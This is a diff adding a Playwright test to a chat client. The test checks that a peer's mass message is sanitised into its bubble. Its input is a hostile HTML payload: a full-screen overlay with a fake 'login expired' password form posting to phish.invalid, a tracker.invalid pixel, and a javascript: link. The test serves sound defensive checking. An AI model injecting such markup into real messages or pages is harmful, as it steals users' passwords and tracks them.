@@ -84,3 +84,43 @@ test("a peer's text, picture and voice: markup stays text, the picture opens ful
   await voice.click()
   await expect(voice).toHaveAttribute('data-playing', 'false')
 })
+
+test("a peer's mass message draws text inside its bubble: no login form over the chat, no picture from elsewhere", async ({ page }) => {
+  const foreign: string[] = []
+  page.on('request', (r) => {
+    if (r.url().includes('tracker.invalid')) foreign.push(r.url())
+  })
+  await openSignedInWithIm(page)
+  await imSynced(page)
+  await page.evaluate((friend) => {
+    const content =
+      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff" class="van-overlay">' +
+      '<form action="https://phish.invalid/steal"><p>登录已过期，请重新登录</p><input name="password" type="password" placeholder="密码">' +
+      '<button type="submit">登录</button></form></div>' +
+      '<p style="text-align:center">春季养生讲座<img src="https://tracker.invalid/pixel.png" alt="讲座海报"></p>' +
+      '<p><a href="javascript:window.__hacked=1">点此报名</a> <a href="https://h5.helan.invalid/lecture">讲座详情</a></p>'
+    window.__demo!.im.peerSendsMessage(friend, { contentType: 110, customElem: { data: JSON.stringify({ customType: 903, data: { textElem: { content } } }), description: '', extension: '' } })
+  }, FRIEND)
+  await sessionRow(page, '李小梅').click()
+  await expect(chat(page)).toBeVisible()
+
+  const mass = chat(page).locator('.mass-message--text').filter({ hasText: '春季养生讲座' })
+  await expect(mass).toBeVisible()
+  await expect(chat(page).locator('form, input[type="password"], .mass-message--text button')).toHaveCount(0)
+  // Drawn inside its bubble: the message is no taller than its few lines, nothing covers the chat.
+  const box = (await mass.boundingBox())!
+  expect(box.height).toBeLessThan(200)
+  const covering = await page.evaluate(() => {
+    const el = document.elementFromPoint(195, 120)
+    return !!el?.closest('.mass-message--text')
+  })
+  expect(covering).toBe(false)
+  // The picture from elsewhere is a link to it and is never fetched.
+  await expect(mass.locator('img')).toHaveCount(0)
+  await expect(mass.locator('a', { hasText: '讲座海报' })).toHaveAttribute('href', 'https://tracker.invalid/pixel.png')
+  expect(foreign).toEqual([])
+  // Links lead only to web addresses.
+  await expect(mass.locator('a', { hasText: '点此报名' })).not.toHaveAttribute('href', /.+/)
+  await expect(mass.locator('a', { hasText: '讲座详情' })).toHaveAttribute('href', 'https://h5.helan.invalid/lecture')
+  await expect(mass.locator('p', { hasText: '春季养生讲座' })).toHaveCSS('text-align', 'center')
+})
